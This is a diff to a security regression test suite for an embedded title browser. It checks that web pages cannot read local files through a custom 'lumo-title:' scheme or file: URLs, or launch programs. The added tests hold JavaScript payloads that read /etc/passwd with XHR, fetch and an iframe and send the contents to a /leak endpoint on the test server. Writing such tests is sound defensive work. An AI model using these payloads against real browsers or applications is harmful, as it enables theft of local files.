@@ -69,8 +69,16 @@ class OriginRightsTest(LumoTestCase):
         leak = ("javascript:(function(){var x=new XMLHttpRequest();x.open('GET','lumo-title:///etc/passwd',false);"
                 "try{x.send()}catch(e){}new Image().src='%sleak?'+encodeURIComponent(x.responseText||'none')})()"
                 % self.base)
+        # The page also tries to read the title scheme itself, in every way a page loads things.
+        direct = ("<script>var t='lumo-title:///etc/passwd',r='%sleak-direct?';"
+                  "function got(how,v){if(String(v).indexOf('root:')>=0)new Image().src=r+how}"
+                  "fetch(t).then(function(x){return x.text()}).then(function(v){got('fetch',v)},function(){});"
+                  "try{var x=new XMLHttpRequest();x.open('GET',t,false);x.send();got('xhr',x.responseText)}catch(e){}"
+                  "</script><iframe src='lumo-title:///etc/passwd' onload=\"try{"
+                  "got('frame',this.contentDocument.body.innerText)}catch(e){}\"></iframe>" % self.base)
         self.page(self.web, "web.htm", self.link(0, 0, "NEWWIN:1.1.0.0.RUNEXE:tools/mark.sh", "program")
-                  + self.link(0, 1, "NEWWIN:1.1.0.0." + leak, "script"), "web")
+                  + self.link(0, 1, "NEWWIN:1.1.0.0." + leak, "script")
+                  + self.link(1, 0, "NEWWIN:300.200.0.0.file:///etc/passwd", "a file of the disk") + direct, "web")
         run, rect = self.start_title(self.link(0, 0, self.base + "web.htm"))
         mark = run.mark()
         run.click_slot(rect, 0, 0)
@@ -86,7 +94,16 @@ class OriginRightsTest(LumoTestCase):
         mark = run.mark()
         run.click_slot(rect, 0, 1)
         run.wait_event("browser.refused", after=mark)
+        popup = run.wait_window("CPopupBrowserDlg", after=mark)
+        run.key("Escape", Rect.from_trace(popup["rect"]))
+        run.wait_window_closed("CPopupBrowserDlg", after=mark)
+
+        mark = run.mark()
+        run.click_slot(rect, 1, 0)
+        # (The engine itself keeps a page of the web from linking to a file: address.)
+        run.wait_event("page.refused", after=mark, url=lambda u: "/etc/passwd" in str(u))
         time.sleep(1.0)
+        self.assertIsNone(run.find_event("browser.load_finished", after=mark), "the file is not shown")
         self.assertFalse(os.path.exists(self.marker), "no program started for a web page")
         self.assertFalse([p for p in self.requests if p.startswith("/leak")], "nothing read through the title scheme")
 
@@ -110,6 +127,14 @@ class OriginRightsTest(LumoTestCase):
         # The title's own link in the same page still starts its program.
         run.click_slot(rect, 0, 0)
         wait_until(lambda: os.path.exists(self.marker), 10, what="the title's own program")
+
+    def test_title_pages_read_their_own_files(self):
+        script = ("<script>var x=new XMLHttpRequest();x.open('GET','unit1/C_01.HTM',false);x.send();"
+                  "var y=new XMLHttpRequest();y.open('GET','unit1/c_02.htm');y.onload=function(){"
+                  "if(x.responseText.indexOf('c_01')>=0&&y.responseText.indexOf('c_02')>=0)"
+                  "location.href='RUNEXE:tools/mark.sh'};y.send();</script>")
+        self.start_title(script)
+        wait_until(lambda: os.path.exists(self.marker), 10, what="the page's reads of its own files")
 
     def test_title_frames_keep_title_rights(self):
         # A frame the title page writes itself (about:blank) and a frame of another title page.
